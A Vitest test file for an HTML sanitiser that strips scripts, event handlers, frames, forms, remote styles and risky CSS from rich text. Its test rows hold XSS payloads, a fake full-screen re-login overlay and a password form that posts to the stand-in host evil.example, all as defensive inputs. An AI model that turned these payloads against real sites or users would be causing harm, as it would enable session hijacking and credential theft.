// @vitest-environment jsdom
// A DOM that parses as a browser does (the sanitiser relies on it; happy-dom does not).
import { describe, expect, it, vi } from 'vitest';
import DOMPurify from 'dompurify';
import { cleanStyle, sanitizeRichText } from './sanitize';
import { stripTagsAndSpaces } from './text';

/**
 * One paragraph that joins a script, two event attributes, a javascript: address and a frame, so a
 * single pass has to deal with them together.
 */
const DIRTY = '<p onclick="x()">通知<script>alert(1)</script><img src="x.png" onerror="alert(2)"><a href="javascript:alert(3)">链接</a><iframe src="/x"></iframe></p>';

/** The cleaned markup as elements, to look at what is left. */
function cleaned(html: string): HTMLElement {
  const box = document.createElement('div');
  // Parsing the result again lets the cases query elements and attributes; text that was escaped
  // yields no elements here.
  box.innerHTML = sanitizeRichText(html);
  return box;
}

describe('rich text', () => {
  it('never lets scripts, event attributes, javascript: addresses or frames through', () => {
    const clean = sanitizeRichText(DIRTY);
    // Without this line an empty result would satisfy the check below.
    expect(clean).toContain('通知');
    expect(clean).not.toMatch(/<script|onerror|onclick|javascript:|<iframe/i);
  });

  // Each row holds a name, the markup and a selector that must match nothing afterwards. The
  // picture rows look for `img[src]`: the element may stay, but its address must go. The address
  // starting with a slash passes the general address pattern, which links need, and is removed by
  // the hook that wants http or https on pictures.
  it.each([
    [
      'a fixed layer over the app with a false login link',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><a href="https://evil.example/login">登录已失效，请重新登录</a></div>',
      'div[style], [style*="position"]',
    ],
    ['a remote style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>正文</p>', 'link'],
    ['a style block', '<style>.van-nav-bar{display:none} body{background:url(https://evil.example/bg.png)}</style><p>正文</p>', 'style'],
    ['a form asking for the password', '<form action="https://evil.example/steal"><input name="password"><button>登录</button><textarea></textarea><select><option>1</option></select></form>', 'form, input, button, textarea, select'],
    ['frames', '<iframe src="https://evil.example/f"></iframe><frameset><frame src="https://evil.example/g"></frameset><object data="x"></object><embed src="y">', 'iframe, frame, frameset, object, embed'],
    ['a remote picture in a style', '<p style="background-image:url(https://evil.example/track.png);color:red">正文</p>', '[style*="url"]'],
    ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" alt="a">', 'img[src]'],
    ['a picture of the app\'s own origin', '<img src="/rest/file/fileDownload?filePath=x" alt="a">', 'img[src]'],
    ['a javascript: picture', '<img src="javascript:alert(1)" alt="a">', 'img[src]'],
    ['an SVG', '<svg><a href="https://evil.example"><text>x</text></a></svg>', 'svg, text'],
    ['a base address', '<base href="https://evil.example/"><a href="x">x</a>', 'base'],
  ])('stops %s', (_what, html, left) => {
    expect(cleaned(html).querySelectorAll(left)).toHaveLength(0);
  });

  it('keeps pictures from http(s) addresses and the harmless text styles', () => {
    const box = cleaned(
      '<img src="https://cdn.example/a.png" alt="a"><img src="HTTP://cdn.example/b.png" alt="b">' +
        '<p style="color: #C00; font-weight: bold; text-align: center; position: absolute; font-size: 300px">正文</p>',
    );
    // The scheme is matched in either case, and the address itself keeps its spelling.
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual(['https://cdn.example/a.png', 'HTTP://cdn.example/b.png']);
    // The values are lower-cased, so #C00 becomes #c00; position and font-size have no entry in
    // the allow-list and drop out.
    expect(box.querySelector('p')!.getAttribute('style')).toBe('color: #c00; font-weight: bold; text-align: center');
  });

  it.each([
    ['<img src="https://cdn.example/a.png">', ''],
    ['<img src="https://cdn.example/a.png" title="厂区平面图">', '厂区平面图'],
    ['<img src="https://cdn.example/a.png" alt="样品">', '样品'],
  ])('gives %s the text alternative %j (none is decorative)', (html, alt) => {
    // A missing attribute would read as null, so the empty string proves that `alt` was really
    // set. A title is copied only where `alt` is absent.
    expect(cleaned(html).querySelector('img')!.getAttribute('alt')).toBe(alt);
  });

  // The patterns are anchored to the whole value, so a trailing !important, a bracketed expression
  // or a backslash rejects the declaration. The last row needs the own-property check in
  // `cleanStyle`: a plain lookup would find inherited members that have no `test` method, and the
  // call would throw.
  it.each([
    ['position: fixed; inset: 0', ''],
    ['width: 100vw; height: 100vh; margin-top: -500px', ''],
    ['color: red !important', ''],
    ['color: expression(alert(1))', ''],
    ['color: r\\65 d', ''],
    ['background-color: rgba(0, 0, 0, 0.5); font-style: italic', 'background-color: rgba(0, 0, 0, 0.5); font-style: italic'],
    ['text-decoration: underline line-through', 'text-decoration: underline line-through'],
    ['constructor: x; __proto__: y', ''],
  ])('reduces the style "%s" to "%s"', (style, kept) => {
    expect(cleanStyle(style)).toBe(kept);
  });

  it('shows plain text when the sanitiser cannot work here', () => {
    // Takes the branch that returns before any hook is added or the sanitiser is called.
    const spy = vi.spyOn(DOMPurify, 'isSupported', 'get').mockReturnValue(false);
    try {
      // Tags are cut out first and the rest is escaped, so the x between the script tags stays as
      // text and the ampersand is written as an entity.
      expect(sanitizeRichText('<b>a</b> & <script>x</script>')).toBe('a &amp; x');
    } finally {
      // The sanitiser object is shared by the whole module, so a spy left in place would send
      // later calls down the plain-text branch.
      spy.mockRestore();
    }
  });

  it('strips tags and blanks for one-line texts', () => {
    // The inner space, the written-out nbsp entity and the line break all have to go.
    expect(stripTagsAndSpaces('<p>春节 期间</p>&nbsp;通知\n')).toBe('春节期间通知');
  });
});
